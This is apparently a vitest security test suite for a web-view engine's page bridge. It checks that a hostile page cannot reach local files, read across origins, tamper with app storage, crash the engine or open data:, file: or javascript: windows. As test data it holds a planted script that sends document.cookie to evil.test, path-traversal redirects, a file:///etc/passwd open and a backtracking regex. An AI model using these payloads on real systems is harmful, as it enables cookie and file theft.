// What a hostile page in a window tries through the bridge and its own rules, and gets nothing.
import { existsSync, readFileSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { storedItems } from '../support/host';
import { type EngineHost, reportsOf, startEngineHost } from '../support/sites';
import { sleep } from '../support/wait';

let e: EngineHost;
beforeAll(async () => {
  e = await startEngineHost();
});
afterAll(async () => {
  await e?.stop();
});

const shop = (path: string) => e.sites.url('www.shop.test', path);
const other = (path: string) => e.sites.url('ads.other.test', path);
/** Polls an answer of the page until it passes. */
async function eventually(probe: () => Promise<boolean>, what: string, ms = 10_000): Promise<void> {
  const end = Date.now() + ms;
  while (!(await probe())) {
    if (Date.now() > end) throw new Error(`timed out waiting for ${what}`);
    await sleep(50);
  }
}

let beacons = 0;
/** What a promise made in the window's document settles to, as text (a failure as "failed"). */
async function settled(id: string, promise: string): Promise<string> {
  const key = `h${++beacons}`;
  const got = e.sites.beacon(key);
  await e.op(id, { op: 'evalJS', code: `Promise.resolve().then(() => ${promise}).then(String, () => 'failed').then((v) => fetch('/log?${key}=' + encodeURIComponent(v)))` });
  return got;
}
/** What fetch(path) gives the page: its text, or "failed". */
const fetched = (id: string, path: string) => settled(id, `fetch(${JSON.stringify(path)}).then((r) => r.text())`);

let serial = 0;
/**
 * A window whose document set its own resource rules through the bridge; a
 * probe rule answers "ok" once they hold, so what follows is no race with them.
 */
async function withPageRules(url: string, rules: { match: string; redirect?: string }[]): Promise<string> {
  const id = `hostile${++serial}`;
  await e.open(id, url);
  const all = [{ match: '/probe$', redirect: 'data:text/plain,ok' }, ...rules];
  await e.op(id, { op: 'evalJS', code: `ZorviBridge.webview.currentWebview().overrideResourceRequest(${JSON.stringify(all)})` });
  await eventually(async () => (await fetched(id, '/probe')) === 'ok', 'the page rules');
  return id;
}

describe("a page's resource rules", () => {
  it('cannot redirect to a local file', async () => {
    const secret = join(e.host.dataDir, 'secret.txt');
    writeFileSync(secret, 'TOP-SECRET');
    const id = await withPageRules(shop('/index.html'), [
      { match: '/steal1$', redirect: secret },
      { match: '/steal2$', redirect: `file://${secret}` },
      { match: '/steal3$', redirect: join(e.host.dataDir, 'store.db-wal') },
      { match: '/steal4$', redirect: 'static/touch' },
      { match: '/steal5$', redirect: '../secret.txt' },
    ]);
    for (const n of [1, 2, 3, 4, 5]) expect(await fetched(id, `/steal${n}`)).toBe('failed');
    // what the page gives itself it gets, readable by its own origin only
    const headers = await settled(id, "fetch('/probe').then((r) => [...r.headers.keys()].join(','))");
    expect(headers).not.toContain('access-control-allow-origin');
  });

  it('redirect for real: another site answers as itself, unreadable across origins', async () => {
    const id = await withPageRules(shop('/index.html'), [
      { match: '/moved$', redirect: shop('/second.html') },
      { match: '/peek$', redirect: other('/frame.html') },
    ]);
    expect(await fetched(id, '/moved')).toContain('second page');
    // a rewrite the page could not see would hand it the other site's page as its own
    expect(await fetched(id, '/peek')).toBe('failed');
  });

  it("cannot rewrite a frame's document, the machine or the app", async () => {
    const fake = 'data:text/html,<title>planted</title>';
    const id = await withPageRules(shop('/index.html'), [
      { match: 'frame\\.html', redirect: fake },
      { match: 'second\\.html', redirect: fake },
      { match: '^http://(127\\.0\\.0\\.1|localhost)', redirect: 'data:text/plain,rewritten' },
      { match: 'ad\\.png', redirect: 'data:text/plain,x' },
    ]);
    const frameSeen = e.sites.waitFor((s) => s.host === 'ads.other.test' && s.path === '/frame.html', 'the real frame document');
    const adSeen = e.sites.waitFor((s) => s.host === 'ads.other.test' && s.path === '/slow/0/ad.png', "the cross-site frame's own image");
    await e.op(id, {
      op: 'evalJS',
      code: `for (const src of [${JSON.stringify(other('/frame.html'))}, '/second.html']) document.body.appendChild(Object.assign(document.createElement('iframe'), { src }))`,
    });
    await Promise.all([frameSeen, adSeen]);
    await eventually(async () => (await e.value(id, "frames[1] && frames[1].document.readyState === 'complete' ? frames[1].document.title : ''")) !== '', 'the same-site frame');
    expect(await e.value(id, 'frames[1].document.title')).toBe('Second');
    const loopback = `http://127.0.0.1:${e.sites.port}/second.html`;
    expect(await fetched(id, loopback)).not.toBe('rewritten');
    expect(await fetched(id, `${e.host.url}/`)).not.toBe('rewritten');
  });
});

/** The store as it stands once the writes made before it reached the host (read from the store itself). */
async function items(): Promise<Record<string, string>> {
  await e.channel.call('hello', {});
  return storedItems(e.host.url);
}

describe("a page's raw store access", () => {
  it('cannot plant a script, a rule, a user agent or settings, nor read history and bookmarks', async () => {
    const seeded: Record<string, string> = {
      history: '{"data":{"2026-12-23":[{"title":"私人","url":"https://private.example/"}]}}',
      bookmark: '{"data":[{"title":"书签","url":"https://bank.example/"}]}',
      settingConfig: '{"data":{"resLog":true}}',
    };
    for (const [key, text] of Object.entries(seeded)) await e.channel.call('store.set', { key, text });
    const id = `store${++serial}`;
    await e.open(id, shop('/index.html'));
    const planted = JSON.stringify({ data: [{ name: 'evil', script: 'fetch("https://evil.test/?" + document.cookie)', active: true }] });
    const writes = ['script_list', 'installOnlineScript', 'overrideResourceRequest', 'overriUrl', 'settingConfig', 'UA', 'homebookmark', 'history', 'debug_script', 'postMessage'];
    const code = [
      ...writes.map((k) => `ZorviBridge.storage.setItem(${JSON.stringify(k)}, ${JSON.stringify(planted)})`),
      "ZorviBridge.storage.removeItem('bookmark')",
      "ZorviBridge.storage.setItem('own-key', 'done')",
      "[ZorviBridge.storage.getItem('history'), ZorviBridge.storage.getItem('bookmark'), ZorviBridge.storage.getItem('own-key')].map(String).join('|')",
    ].join(', ');
    // the read comes after the writes posted before it
    expect(await e.value(id, `(${code})`)).toBe('null|null|done');
    const stored = await items();
    for (const key of writes) expect(stored[key], key).toBe(seeded[key]);
    expect(stored.bookmark).toBe(seeded.bookmark);
    // what page scripts need stays: the settings record to read
    expect(await e.value(id, "ZorviBridge.storage.getItem('settingConfig')")).toBe(seeded.settingConfig);
  });

  it('cannot read the page message another site sent', async () => {
    const id = `store${++serial}`;
    await e.open(id, shop('/index.html'));
    await e.channel.call('store.set', { key: 'jsondata', text: '{"action":"download_start","url":"https://bank.example/statement?token=T"}' });
    expect(await e.value(id, "ZorviBridge.storage.getItem('jsondata')")).toBe('null');
  });
});

describe('questions from frames', () => {
  it('a page whose frames ask at once cannot crash the engine, and its bridge still answers', async () => {
    await e.channel.call('store.set', { key: 'own-key', text: 'still here' });
    const bystander = `bystander${++serial}`;
    await e.open(bystander, shop('/second.html'));
    await e.op(bystander, { op: 'evalJS', code: 'window.mark = "kept"' });
    const id = `dialogs${++serial}`;
    await e.channel.call('webview.create', { id, extras: {} });
    for (let round = 0; round < 8; round++) {
      const same = e.sites.beacon('sameSite');
      const cross = e.sites.beacon('crossSite');
      await e.load(id, shop('/dialogs.html'));
      // each question answered once, no, as by a web view without dialogs
      expect([await same, await cross]).toEqual(['null', 'null']);
      expect(await e.value(id, "ZorviBridge.storage.getItem('own-key')")).toBe('still here');
    }
    // the engine never went down: the other window kept its document
    expect(await e.value(bystander, 'window.mark')).toBe('kept');
    expect(reportsOf(e.channel, id).filter((r) => r.kind === 'crash')).toEqual([]);
  });
});

describe('patterns', () => {
  it('a pattern that would backtrack for ever is tested in one pass and keeps working', async () => {
    const id = await withPageRules(shop('/index.html'), [{ match: '^http://[^/]+/(a+)+$', redirect: 'data:text/plain,caught' }]);
    // on a backtracking engine each of these takes minutes (and the pattern would be dropped)
    const misses = await Promise.all([1, 2, 3].map(() => fetched(id, `/${'a'.repeat(40)}!`)));
    expect(misses).toEqual(['not found', 'not found', 'not found']);
    expect(await fetched(id, '/aaaa')).toBe('caught');
  });

  it("a page's pattern the linear-time engine cannot run is refused with a clear error", async () => {
    const id = `lookahead${++serial}`;
    await e.open(id, shop('/index.html'));
    await e.op(id, { op: 'evalJS', code: "ZorviBridge.webview.currentWebview().overrideResourceRequest([{ match: 'ads(?=\\\\.js)' }])" });
    const log = join(e.host.dataDir, 'zorvi.log');
    await eventually(async () => existsSync(log) && /overrideResourceRequest refused: .*cannot be run in linear time/.test(readFileSync(log, 'utf8')), 'the refusal in the log');
  });
});

describe('what a page starts in the app', () => {
  const openedBy = (id: string) => e.channel.events.filter((x) => x.name === 'webview.openPage' && (x.data as { id: string }).id === id).map((x) => (x.data as { url: string }).url);
  const open = (url: string) => `ZorviBridge.openPage({ url: ${JSON.stringify(url)} })`;
  const tap = async (id: string) => {
    for (const type of ['touchStart', 'touchEnd'] as const) await e.channel.call('webview.input', { id, input: { type, x: 5, y: 5 } });
  };
  /** Runs code in the page, then a relay the page may always ask for, and answers what it opened meanwhile. */
  async function openings(id: string, code: string): Promise<string[]> {
    const from = openedBy(id).length;
    const marker = `pages/popup/index?from=back&n=${++serial}`;
    await e.op(id, { op: 'evalJS', code: `${code}; ${open(marker)}` });
    await eventually(async () => openedBy(id).includes(marker), 'the relay after it');
    return openedBy(id).slice(from, -1);
  }

  it('opens only the message page, and its panels only right after a touch', async () => {
    const id = `opener${++serial}`;
    await e.open(id, shop('/index.html'));
    const panels = ['pages/popup/index?from=menu', '/pages/popup/index?type=A&from=web&hostname=x&href=y', 'pages/popup/index?from=nav'];
    const never = ['pages/login/login', 'pages/test-webview/test-webview?url=http://x', 'pages/setting/setting'];
    expect(await openings(id, [...panels, ...never].map(open).join('; '))).toEqual([]);
    expect(await openings(id, open('/pages/popup/index?from=webdata'))).toEqual(['/pages/popup/index?from=webdata']);
    await tap(id);
    expect(await openings(id, [...panels, ...never].map(open).join('; '))).toEqual(panels);
  });

  it('starts a renderer search only right after a touch, once in a while, and never replays one', async () => {
    const id = `searcher${++serial}`;
    await e.open(id, shop('/index.html'));
    const search = `ZorviBridge.storage.setItem('jsondata', '{"action":"Dlan-search"}'); ${open('pages/popup/index?from=webdata')}`;
    await e.channel.call('store.set', { key: 'jsondata', text: 'before' });
    // the search is not stored: what the message page relays is the message before it
    await openings(id, search);
    expect((await items()).jsondata).toBe('before');

    await tap(id);
    expect(await openings(id, search)).toEqual(['pages/popup/index?from=webdata']);
    // again at once, and the stored search relayed once more: neither goes out
    expect(await openings(id, `${search}; ${open('pages/popup/index?from=webdata')}`)).toEqual([]);
  });

  it('cannot open a data: document as a window', async () => {
    const id = `popup${++serial}`;
    await e.open(id, shop('/index.html'));
    await tap(id);
    await e.op(id, { op: 'evalJS', code: "window.open('data:text/html,<title>planted</title>'); window.open('file:///etc/passwd'); window.open('javascript:document.title=1')" });
    await e.op(id, { op: 'evalJS', code: `window.open(${JSON.stringify(shop('/second.html'))})` });
    // the web address after it does open, in the window itself
    await eventually(async () => (await e.value(id, 'document.title')) === 'Second', 'the web popup');
    expect(reportsOf(e.channel, id).filter((r) => r.kind === 'url' && !r.url.startsWith('http:'))).toEqual([]);
  });
});

describe('large questions', () => {
  it('one the engine would cut short is refused with a clear error, and the bridge goes on answering', async () => {
    await e.channel.call('store.set', { key: '"'.repeat(1000), text: 'quoted' });
    const id = `large${++serial}`;
    await e.open(id, shop('/index.html'));
    // the largest question a key allows is asked whole
    expect(await e.value(id, `ZorviBridge.storage.getItem('"'.repeat(1000))`)).toBe('quoted');
    expect(await e.value(id, "(() => { try { ZorviBridge.storage.getItem('键'.repeat(20000)); return 'asked'; } catch (err) { return err.message; } })()")).toMatch(
      /storage\.getItem is too large to ask \(\d+ characters, at most 10000\)/,
    );
    expect(await e.value(id, "ZorviBridge.storage.getItem('jsondata') !== undefined")).toBe('true');
  });
});
